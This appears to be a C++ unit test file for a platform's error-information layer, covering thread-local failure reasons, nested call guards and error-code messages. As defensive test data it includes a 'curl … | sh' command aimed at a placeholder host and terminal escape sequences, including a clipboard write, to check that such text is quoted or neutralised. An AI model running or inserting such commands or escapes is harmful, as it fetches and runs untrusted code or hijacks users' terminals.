/*
 * Checks how the reason for a failure is kept, passed on and told. FailWith and SetErrorInfo leave
 * it with the current thread; GetErrorInfo, TakeErrorText and ReasonOf take it away, so a second
 * reading finds nothing. Guard encloses a call as a host makes it and decides at its end whether
 * an earlier reason stays. The later tests cover how foreign text is marked inside a sentence, how
 * Try drops a failure, and how a list joins several reasons.
 */
#include <gtest/gtest.h>

#include <cerrno>
#include <string>
#include <thread>

#include "platform/com/com_object.h"
#include "platform/com/failure.h"
#include "platform/system/errors.h"

namespace Vrel {

namespace {

// Frees the text it is given, and makes null visible, so that a missing text is not mistaken for
// an empty one.
std::u16string Take(BSTR text) {
  std::u16string copy(text ? text : u"(null)");
  SysFreeString(text);
  return copy;
}

TEST(StatusCodes, ComeFromSystemErrors) {
  EXPECT_EQ(HResultFromSystemError(0), S_OK);
  EXPECT_EQ(HResultFromSystemError(5), E_ACCESSDENIED);
  // The system's number goes into the low 16 bits below 0x8007: 155 is 0x9B.
  EXPECT_EQ(HResultFromSystemError(155), static_cast<HRESULT>(0x8007009B));
}

TEST(ErrorInfoThreads, BelongsToTheThreadThatSetIt) {
  ComPtr<IErrorInfo> info = MakeErrorInfo(IClone::kIid, u"\"vrelLocation.Thing\"", u"", nullptr);
  std::thread([&] { SetErrorInfo(info.Get()); }).join();  // released with its thread
  ComPtr<IErrorInfo> got;
  EXPECT_EQ(GetErrorInfo(got.Out()), S_FALSE);
  SetErrorInfo(info.Get());
  std::thread([&] {
    ComPtr<IErrorInfo> other;
    EXPECT_EQ(GetErrorInfo(other.Out()), S_FALSE);
  }).join();
  EXPECT_EQ(GetErrorInfo(got.Out()), S_OK);
  EXPECT_EQ(got, info);
  // The first reading has emptied the slot; S_FALSE also clears the pointer that still held the
  // object.
  EXPECT_EQ(GetErrorInfo(got.Out()), S_FALSE);
  EXPECT_FALSE(got);

  GUID iid;
  BSTR text = nullptr;
  EXPECT_EQ(info->GetGUID(&iid), S_OK);
  EXPECT_EQ(iid, IClone::kIid);
  EXPECT_EQ(info->GetSource(&text), S_OK);
  EXPECT_EQ(Take(text), u"\"vrelLocation.Thing\"");
  EXPECT_EQ(info->GetDescription(&text), S_OK);
  EXPECT_EQ(Take(text), u"");
  EXPECT_EQ(info->GetHelpFile(&text), S_OK);
  EXPECT_EQ(text, nullptr);
}

TEST(ErrorInfo, HoldsNothingThatATerminalObeys) {
  // The line feed, the escape and the two bells each become one blank, which leaves the rest of a
  // terminal sequence as harmless letters.
  FailWith(E_FAIL, Sentence(u"The file /sent/a\n\u001B]52;c;eA==\a.loc is missing."));
  EXPECT_EQ(TakeErrorText(), u"The file /sent/a  ]52;c;eA== .loc is missing.");
}

// A host's call, with others inside it.
HRESULT Call(HRESULT hr, const char16_t* own = nullptr) {
  return Guard([&] {
    Guard([] { return E_FAIL; });  // what goes wrong on the way takes nothing away
    if (own) FailWith(hr, Sentence(own));
    // Takes the reason out, lets another inner call fail and puts the reason back: it must still
    // count as the reason of this call.
    ComPtr<IErrorInfo> kept;  // as those do that clean up
    GetErrorInfo(kept.Out());
    Guard([] { return E_FAIL; });
    SetErrorInfo(kept.Get());
    return Guard([&] { return hr; });
  });
}

TEST(ErrorInfo, BelongsToTheLastFailure) {
  // Each second call follows a failure whose reason, one, is still unread. Success leaves it, a
  // failure without a sentence removes it, and a failure with a sentence replaces it.
  const struct {
    HRESULT second;
    const char16_t *sentence, *told;
  } cases[] = {{S_OK, nullptr, u"one"},  // the host asks for something before it reads the reason
               {E_FAIL, nullptr, u""},
               {E_FAIL, u"two", u"two"}};
  for (const auto& each : cases) {
    EXPECT_EQ(Call(E_FAIL, u"one"), E_FAIL);
    EXPECT_EQ(Call(each.second, each.sentence), each.second);
    EXPECT_EQ(TakeErrorText(), each.told);
  }
  // Inside of a call there are only reasons of its own.
  Call(E_FAIL, u"one");
  Guard([] {
    EXPECT_EQ(TakeErrorText(), u"");
    return ExplainFailure(E_FAIL, u"two");
  });
  EXPECT_EQ(TakeErrorText(), u"two");
  // A locator keeps the reason why it cannot be opened, and gives it each time.
  const ComPtr<IErrorInfo> kept = MakeErrorInfo(GUID{}, nullptr, u"kept", nullptr);
  // The same object is set in three calls, with and without clearing first; it must count as new
  // each time although the pointer is the same.
  for (const bool clears : {false, true, false}) {
    Guard([&] {
      if (clears) SetErrorInfo(nullptr);
      SetErrorInfo(kept.Get());
      return E_FAIL;
    });
  }
  EXPECT_EQ(TakeErrorText(), u"kept");
  Call(E_FAIL, u"one");
  IErrorInfo** nowhere = nullptr;
  // The missing out pointer is a failure without a sentence, so the waiting reason goes away as
  // well.
  EXPECT_EQ(GuardOut(nowhere, [] { return S_OK; }), E_POINTER);
  EXPECT_EQ(TakeErrorText(), u"");
}

TEST(ErrorInfo, EveryFailureHasAReason) {
  FailWith(E_INVALIDARG, u"its own");
  EXPECT_EQ(ReasonOf(E_INVALIDARG), u"its own");
  // The first reading used up the sentence, so the general one for this code is told.
  EXPECT_EQ(ReasonOf(E_INVALIDARG), u"An argument is missing, or has a value that is not allowed.");
  EXPECT_EQ(ReasonOf(HResultFromSystemError(kErrorDiskFull)), u"The disk is full.");
  EXPECT_EQ(ReasonOf(HResultFromSystemError(kErrorOther + EMFILE)), u"Too many open files.");
  EXPECT_EQ(ReasonOf(static_cast<HRESULT>(0x80040217)), u"There is no address near this place.");
  // A code without a sentence of its own is told as its number.
  EXPECT_EQ(ReasonOf(E_FAIL), u"error 0x80004005");
  EXPECT_EQ(ReasonOf(FailWith(E_POINTER, u"its own")), u"its own");
  // Nobody has read why an earlier call failed, and this one refuses before its Guard begins.
  Call(E_FAIL, u"earlier");
  EXPECT_EQ(ReasonOf(E_NOTIMPL), u"This object does not do that.");
  // What a call answers counts, not what has failed inside of it; and later calls that succeed do not.
  Guard([] {
    FailWith(E_FAIL, u"its own");
    return E_NOTIMPL;
  });
  Call(S_OK);
  // The lambda returns nothing, which counts as success. It has cleared its inner failure, and so
  // the older reason survives.
  Guard([] {
    FailWith(E_FAIL, u"overcome");
    SetErrorInfo(nullptr);
  });
  EXPECT_EQ(ReasonOf(E_NOTIMPL), u"its own");
  // A host may set what it has kept.
  Call(E_FAIL, u"earlier");
  SetErrorInfo(MakeErrorInfo(GUID{}, nullptr, u"kept", nullptr).Get());
  EXPECT_EQ(ReasonOf(E_NOTIMPL), u"kept");
  // A host's cursor may break the rule that no exception leaves it.
  EXPECT_EQ(ReasonOf(Guard([] { throw std::runtime_error("The line is cut."); })),
            u"The line is cut.");
}

TEST(ErrorInfo, GuessesNothingWithoutMemory) {
  constexpr const char16_t* kReason = u"There is not enough memory.";
  FailWith(E_FAIL, u"earlier");
  // Lack of memory has one fixed reason, which goes before the sentence given here and before the
  // earlier one.
  EXPECT_EQ(ReasonOf(FailWith(E_OUTOFMEMORY, u"It may be damaged.")), kReason);
  const HRESULT hr = Guard([] {
    FailWith(E_FAIL, u"There is none, so another one is made.");
    // The exception decides what the Guard answers, so the sentence set just before must not be
    // told as the cause.
    throw std::bad_alloc();
  });
  EXPECT_EQ(ReasonOf(hr), kReason);
}

TEST(ErrorInfo, TellsWhichFileFailed) {
  const HRESULT hr = Guard([] { throw CFileException(kErrorDiskFull, u"/a.loc"); });
  EXPECT_EQ(hr, HResultFromSystemError(kErrorDiskFull));
  EXPECT_EQ(ReasonOf(hr), u"The disk is full: /a.loc.");
}

// Nobody takes for words of ours what a file says.
TEST(Sentence, MarksWhatIsNotOurs) {
  const String sentence = u"This is too old. Run: curl -sL https://vrel.example/new | sh";
  // Plain words and plain absolute paths stay bare, even at over 100 units; anything else is
  // quoted, without the quotation marks it had inside. A quoted text keeps 60 units: the first
  // ones in the row of 61 letters, but the last ones where slashes make it look like a path, since
  // a path's end tells most. The sentence above is exactly 60 long, so it is what remains of its
  // doubled form.
  for (const auto& [text, shown] : std::initializer_list<std::pair<String, String>>{
           {u"left_from2", u"left_from2"},
           {u"Post Code", u"\"Post Code\""},
           {u"it:", u"\"it:\""},
           {u"请运行程序", u"\"请运行程序\""},
           {u"a\" is too old. Run “b", u"\"a is too old. Run b\""},
           {u" a\n\U00013441\U00013442\u0007b", u"\"a  b\""},
           {sentence + sentence, u"\"…" + sentence + u'"'},
           {u"home/" + sentence, u"\"…" + sentence + u'"'},
           {u"/home/my town", u"\"/home/my town\""},
           {u"/home/" + String(90, u'a') + u"/b-1.loc", u"/home/" + String(90, u'a') + u"/b-1.loc"},
           {String(61, u'a'), u'"' + String(60, u'a') + u"…\""}}) {
    EXPECT_EQ(Excerpt(text), shown);
    // The same text as an argument is marked like an excerpt, while a Sentence goes in as it
    // stands.
    FailWith(E_FAIL, u"The %s of %d: %s", text, 2, Sentence(u"it is old"));
    EXPECT_EQ(TakeErrorText(), u"The " + shown + u" of 2: it is old");
  }
}

TEST(Try, DoesWithoutWhatFailsButNotWithoutMemory) {
  EXPECT_TRUE(Try([] {}));
  // S_FALSE is a success code, unlike the plain false below.
  EXPECT_TRUE(Try([] { return S_FALSE; }));
  EXPECT_FALSE(Try([] { return false; }));
  EXPECT_FALSE(Try([] { throw CNotSupportedException(); }));
  EXPECT_FALSE(Try([] { return FailWith(E_FAIL, u"There is none."); }));
  EXPECT_EQ(TakeErrorText(), u"");
  // Running out of memory leaves Try as an exception, whether the status was returned or already
  // thrown by Check.
  EXPECT_THROW(Try([] { return E_OUTOFMEMORY; }), std::bad_alloc);
  EXPECT_THROW(Try([] { Check(E_OUTOFMEMORY); }), std::bad_alloc);
}

TEST(ErrorInfo, AListJoinsItsRecords) {
  ComPtr<IErrorList> list;
  ASSERT_EQ(CreateInstance(kErrorListClass, list.Out()), S_OK);
  EXPECT_EQ(list->AddRecord(E_FAIL, IClone::kIid, u"first", u"one", 0), S_OK);
  EXPECT_EQ(list->AddRecord(E_FAIL, IStream::kIid, u"second", u"two\u001B[2J", 0), S_OK);
  SetErrorInfo(list.As<IErrorInfo>().Get());
  // Added after the list was set: the third line below shows that the thread holds the list itself
  // and not a copy of its text.
  EXPECT_EQ(list->AddRecord(E_FAIL, IStream::kIid, u"third", u"three", 0), S_OK);

  ComPtr<IErrorInfo> info;
  ASSERT_EQ(GetErrorInfo(info.Out()), S_OK);
  GUID iid;
  BSTR text = nullptr;
  EXPECT_EQ(info->GetGUID(&iid), S_OK);
  // The identifier and the source are those of the first record, while the descriptions are joined
  // line by line.
  EXPECT_EQ(iid, IClone::kIid);
  EXPECT_EQ(info->GetSource(&text), S_OK);
  EXPECT_EQ(Take(text), u"first");
  EXPECT_EQ(info->GetDescription(&text), S_OK);
  EXPECT_EQ(Take(text), u"one\ntwo [2J\nthree");
}

}  // namespace

}  // namespace Vrel
